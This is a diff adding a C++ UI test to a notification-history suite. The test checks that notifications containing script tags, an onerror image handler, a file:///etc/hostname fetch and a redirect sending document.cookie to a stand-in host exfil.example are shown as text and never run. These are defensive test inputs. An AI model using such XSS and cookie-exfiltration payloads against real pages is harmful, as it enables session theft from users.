@@ -166,6 +166,22 @@ TEST_F(NotificationHistoryTest, ShowsTheNewestFirstWithTheStudentsNameAndOpensOn
   }));
 }
 
+TEST_F(NotificationHistoryTest, ANotificationHoldingScriptShowsItsWordsAndRunsNothing) {
+  const std::string payload = "<p>Results {name}</p><script>alert(1)</script><img src=x onerror=alert(2)>"
+                              "<p>fetch('file:///etc/hostname') location='https://exfil.example/?'+document.cookie</p>";
+  signIn("101", "Asha");
+  add("<b>Results</b><script>alert(3)</script>", payload);
+  add("Plain", "<script>alert(1)</script> as typed, fetch('file:///etc/hostname')");
+  open();
+  EXPECT_EQ(shownTitles().size(), 2u);
+  // Markup is drawn as rich text (its scripts dropped), anything else as its text: no page is
+  // made for either.
+  EXPECT_FALSE(tester->exists(engine::find::byType<engine::WebView>()));
+  EXPECT_TRUE(tester->exists(engine::find::textContaining("Results Asha")));
+  EXPECT_TRUE(tester->exists(engine::find::textContaining("fetch('file:///etc/hostname') location=")));
+  EXPECT_TRUE(tester->exists(engine::find::textContaining("as typed, fetch('file:///etc/hostname')")));
+}
+
 TEST_F(NotificationHistoryTest, IsClearedWhenAnotherStudentSignedInSince) {
   signIn("101", "Asha");
   add("For Asha", "Hello");
